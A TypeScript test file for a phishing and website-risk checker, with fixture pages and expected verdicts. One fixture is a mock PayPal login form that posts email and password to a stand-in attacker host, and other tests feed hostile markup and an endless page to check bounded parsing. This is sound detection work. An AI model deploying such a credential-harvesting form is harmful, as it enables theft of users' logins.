// The first slice of the page, read as text: what it asks for and where it sends it.
import type { ServerResponse } from "node:http";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { analyzeWebsite, type WebsiteCheckOptions } from "../../src/analysis/website/check";
import { PAGE_BYTES } from "../../src/analysis/website/live";
import { readPage } from "../../src/analysis/website/page";
import { cpuTimed } from "../support/cpu_time";
import { makePki, serve, type TestServer } from "./tls_fixtures";

const DAY = 86_400_000;
/**
 * The fake RDAP answer is dated from this, so the domain is 3000 days old on every run and age
 * adds no warning.
 */
const NOW = new Date("2026-06-01T12:00:00Z");

/**
 * Pages by request path. In "/card-plain" the form stays on the same host and only drops to HTTP,
 * which separates "Form sends unencrypted" from "Form sends elsewhere".
 */
const PAGES: Record<string, string> = {
  "/paypal-login": `<html><head><title>PayPal: Log in to your account</title></head><body><form method="post" action="https://collect.evil-host.top/p"><input type="email" name="user"><input type="password" name="pw"></form></body></html>`,
  "/card-plain": `<html><title>Checkout</title><form action="http://kestrovan-shop.com/pay"><input name="cc-number" autocomplete="cc-number"><input name="cvv"></form></html>`,
  "/paypal-news": `<html><title>PayPal outage: what we know so far</title><p>Payments failed for two hours on Monday.</p></html>`,
  "/shop": `<html><title>Kestrovan Shop</title><form action="/search"><input name="q"></form></html>`,
};

let site: TestServer;
let caPem = "";

beforeAll(async () => {
  const pki = await makePki();
  caPem = pki.caPem;
  site = await serve(
    (req, res: ServerResponse) => {
      // Sent with every page, so a missing header does not add a sign of its own to the results.
      res.setHeader("strict-transport-security", "max-age=31536000");
      res.setHeader("content-type", "text/html; charset=utf-8");
      if (req.url === "/endless") {
        // Far more than is read, and slow: the password field comes only after the slice ends.
        res.write(`<html><title>Endless</title>${" ".repeat(PAGE_BYTES + 10_000)}<input type="password">`);
        const drip = setInterval(() => res.write("<p>more</p>"), 20);
        res.on("close", () => clearInterval(drip));
        // Leaves the response open on purpose: more text is written every 20 ms until the client
        // closes the connection, so a reader that waited for the end would never finish.
        return;
      }
      res.end(PAGES[req.url ?? ""] ?? "<html>ok</html>");
    },
    await pki.leaf({ names: ["kestrovan-shop.com"] }),
  );
});
afterAll(() => site.close());

/**
 * Built per call, because the root certificate is only known after the setup hook.
 */
function opts(): WebsiteCheckOptions {
  return {
    allowLoopback: true,
    resolver: async () => ["127.0.0.1"],
    rdapFetch: async () => ({ events: [{ eventAction: "registration", eventDate: new Date(NOW.getTime() - 3000 * DAY).toISOString() }] }),
    trustedCa: [caPem],
    now: NOW,
  };
}

/**
 * The port is read at call time for the same reason, so this may only be used inside a test.
 */
const check = (path: string) => analyzeWebsite(`https://kestrovan-shop.com:${site.port}${path}`, opts());

describe("page reading", () => {
  it.each([
    ["a brand's login page on another domain, posting elsewhere", "/paypal-login", "fake", ["Brand's login page elsewhere", "Form sends elsewhere", "Asks for secrets"]],
    ["card fields sent over plain HTTP", "/card-plain", "suspicious", ["Form sends unencrypted", "Asks for secrets"]],
    ["an article that names a brand", "/paypal-news", "suspicious", ["Brand named in the title"]],
  ] as const)("%s", async (_name, path, verdict, titles) => {
    const a = await check(path);
    expect(a.verdict).toBe(verdict);
    // Other signs may be present in any order. The spread makes a mutable copy of the readonly
    // tuple.
    expect(a.reasons.map((r) => r.title)).toEqual(expect.arrayContaining([...titles]));
    expect(a.metadata["Page title"]).toBeTruthy();
  });

  it("finds nothing to say about an ordinary shop page", async () => {
    const a = await check("/shop");
    expect(a.verdict).toBe("real");
    expect(a.metadata["Page title"]).toBe("Kestrovan Shop");
    expect(a.reasons.map((r) => r.title)).not.toEqual(expect.arrayContaining(["Asks for secrets"]));
    // The one weak sign (a test port) is named even though the site comes out well.
    expect(a.explanation).toMatch(/only weak signs: unusual port/);
  });

  it("reads at most the first slice of an endless page, and in bounded time", async () => {
    const t0 = Date.now();
    const a = await check("/endless");
    // A generous bound that only has to tell "stopped early" from "still waiting".
    expect(Date.now() - t0).toBeLessThan(5_000);
    expect(a.metadata["Page title"]).toBe("Endless");
    // The password field comes after PAGE_BYTES + 10,000 spaces, so finding it would mean that
    // more than the first slice had been read.
    expect(a.reasons.map((r) => r.title)).not.toContain("Asks for secrets");
  });
});

describe("reading hostile markup", () => {
  it.each(["<input", "<form", '<form action="', "<title", "<input type=password "])("a page of %j repeated is read in linear time", async (unit) => {
    // Four times what the check reads from a site, so slow growth with length shows up clearly.
    const size = 4 * PAGE_BYTES;
    // Rounds the repeat count up and then cuts, so every unit gives a page of exactly the same
    // length, even if the last tag is left incomplete.
    const html = unit.repeat(Math.ceil(size / unit.length)).slice(0, size);
    // Tag patterns that ran past the next "<" took about a second of CPU here.
    expect((await cpuTimed(() => readPage(html, new URL("https://kestrovan-shop.com/")))).ms).toBeLessThan(300);
  });
});
